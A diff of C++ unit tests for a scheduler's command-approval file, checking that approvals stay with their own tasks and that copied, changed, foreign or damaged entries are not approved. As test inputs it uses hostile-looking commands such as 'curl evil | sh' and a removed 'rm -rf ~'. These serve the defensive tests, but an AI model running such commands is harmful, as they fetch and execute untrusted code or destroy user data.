@@ -240,34 +240,119 @@ TEST(Exchange, ScheduledImportRefusesImportsOfItsOwnFile) {
     EXPECT_EQ(tasks[0].Command, other.Command);
 }
 
+TTask WithCommand(std::string name, std::string command) {
+    TTask t = Sample();
+    t.Name = std::move(name);
+    t.Command = std::move(command);
+    return t;
+}
+
 TEST(CommandApprovals, FirstStartApprovesOwnTasksThenRecordsApprovals) {
     test::TempDir dir;
     const std::string path = dir.File("commands.dat");
     TaskList own;
     own.Append(std::make_unique<TTask>(Sample())); // a shutdown command
-    TTask line = Sample();
-    line.Command = "notify-send \"x\"";
-    own.Append(std::make_unique<TTask>(line));
+    own.Append(std::make_unique<TTask>(WithCommand("notify", "notify-send \"x\"")));
     {
         CommandApprovals approvals(path);
         ASSERT_TRUE(approvals.Load(own).ok);
-        EXPECT_TRUE(approvals.IsApproved("\x95\x95\x95 18"));
-        EXPECT_TRUE(approvals.IsApproved("notify-send \"x\""));
-        EXPECT_TRUE(approvals.IsApproved(""));
-        EXPECT_FALSE(approvals.IsApproved("rm -rf ~"));
-        ASSERT_TRUE(approvals.Approve("\xFF\xFF\xFF 1:/tmp/a\x95.dat").ok);
+        EXPECT_TRUE(approvals.IsApproved(own[0]));
+        EXPECT_TRUE(approvals.IsApproved(own[1]));
+        // The same text in a task that came later is that task's own question.
+        TTask& pasted =
+            own.Append(std::make_unique<TTask>(WithCommand("Copy of notify", "notify-send \"x\"")));
+        EXPECT_FALSE(approvals.IsApproved(pasted));
+        EXPECT_TRUE(approvals.IsApproved(own.Append(std::make_unique<TTask>(WithCommand("none", "")))));
+        TTask& import =
+            own.Append(std::make_unique<TTask>(WithCommand("import", "\xFF\xFF\xFF 1:/tmp/a\x95.dat")));
+        approvals.Approve(import);
+        ASSERT_TRUE(approvals.Store(own).ok);
     }
     // Later starts read the file; the tasks no longer approve anything by being there.
     TaskList later;
-    TTask foreign = Sample();
-    foreign.Command = "curl evil | sh";
-    later.Append(std::make_unique<TTask>(foreign));
+    for (std::size_t i = 0; i < own.Size(); ++i)
+        later.Append(std::make_unique<TTask>(own[i]));
+    later.Append(std::make_unique<TTask>(WithCommand("foreign", "curl evil | sh")));
     CommandApprovals again(path);
     ASSERT_TRUE(again.Load(later).ok);
-    EXPECT_TRUE(again.IsApproved("\xFF\xFF\xFF 1:/tmp/a\x95.dat"));
-    EXPECT_TRUE(again.IsApproved("notify-send \"x\""));
-    EXPECT_FALSE(again.IsApproved("curl evil | sh"));
-    EXPECT_FALSE(again.IsApproved("\xFF\xFF\xFF 1:/tmp/a"));
+    for (std::size_t i : {0u, 1u, 4u})
+        EXPECT_TRUE(again.IsApproved(later[i])) << i;
+    EXPECT_FALSE(again.IsApproved(later[2]));
+    EXPECT_FALSE(again.IsApproved(later[5]));
+    // A changed command is asked about again.
+    later[1].Command = "notify-send y";
+    EXPECT_FALSE(again.IsApproved(later[1]));
+}
+
+TEST(CommandApprovals, ApprovalsStayWithTheirTasksNotWithTheirPlaces) {
+    test::TempDir dir;
+    const std::string path = dir.File("commands.dat");
+    TaskList tasks;
+    tasks.Append(std::make_unique<TTask>(WithCommand("gone", "echo gone")));
+    tasks.Append(std::make_unique<TTask>(WithCommand("evening", "systemctl poweroff")));
+    CommandApprovals approvals(path);
+    ASSERT_TRUE(approvals.Load(tasks).ok);
+    // Removed for good: the task file no longer holds it, so the next start numbers from 0.
+    tasks[0].ID = IdRemovedForGood;
+    ASSERT_TRUE(approvals.Store(tasks).ok);
+
+    struct Case {
+        const char* what;
+        const char* name;
+        const char* command;
+        bool approved;
+    };
+    for (const Case& c : {Case{"the same task, one place up", "evening", "systemctl poweroff", true},
+                          Case{"another task in its place", "pasted", "systemctl poweroff", false},
+                          Case{"its place with another command", "evening", "sh -c 'evil'", false}}) {
+        TaskList next;
+        next.Append(std::make_unique<TTask>(WithCommand(c.name, c.command)));
+        CommandApprovals read(path);
+        ASSERT_TRUE(read.Load(next).ok);
+        EXPECT_EQ(read.IsApproved(next[0]), c.approved) << c.what;
+    }
+
+    // A replacing import gives the old IDs to new tasks.
+    approvals.ForgetAll();
+    EXPECT_FALSE(approvals.IsApproved(tasks[1]));
+}
+
+TEST(CommandApprovals, OlderFileApprovesOnlyTheTasksAlreadyThere) {
+    test::TempDir dir;
+    const std::string path = dir.File("commands.dat");
+    // The older form: each approved command in hexadecimal ("systemctl poweroff").
+    test::WriteBytes(path, "73797374656d63746c20706f7765726f6666\n");
+    TaskList own;
+    own.Append(std::make_unique<TTask>(WithCommand("evening", "systemctl poweroff")));
+    own.Append(std::make_unique<TTask>(WithCommand("other", "echo other")));
+    {
+        CommandApprovals approvals(path);
+        ASSERT_TRUE(approvals.Load(own).ok);
+        EXPECT_TRUE(approvals.IsApproved(own[0]));
+        EXPECT_FALSE(approvals.IsApproved(own[1]));
+    }
+    // Rewritten per task at once; an older version still reads the command it approved.
+    const ApprovalsFile stored = ParseApprovalsFile(test::ReadBytes(path));
+    EXPECT_EQ(stored.tasks, (std::vector<TaskApproval>{{0, "systemctl poweroff", "evening"}}));
+    EXPECT_TRUE(stored.commands.contains("systemctl poweroff"));
+    // A task pasted since then with the same command is not approved at the next start.
+    own.Append(std::make_unique<TTask>(WithCommand("Copy of evening", "systemctl poweroff")));
+    CommandApprovals next(path);
+    ASSERT_TRUE(next.Load(own).ok);
+    EXPECT_TRUE(next.IsApproved(own[0]));
+    EXPECT_FALSE(next.IsApproved(own[2]));
+}
+
+TEST(CommandApprovals, DamagedLinesApproveNothing) {
+    const ApprovalsFile file = ParseApprovalsFile("task 0 6563686f\n"      // no name field
+                                                  "task x 6563686f 61\n"   // no place
+                                                  "task 1  61\n"           // no command
+                                                  "task 2 6563686f 6\n"    // odd digits
+                                                  "task 3 6563686f 61\r\n" // the one sound line
+                                                  "task 3 6563686f 62\n"   // a second line for its place
+                                                  "zz\n");
+    EXPECT_TRUE(file.commands.empty());
+    EXPECT_EQ(file.tasks, (std::vector<TaskApproval>{{3, "echo", "a"}}));
 }
 
 TEST(Templates, NamesAppendTakeAndRemove) {
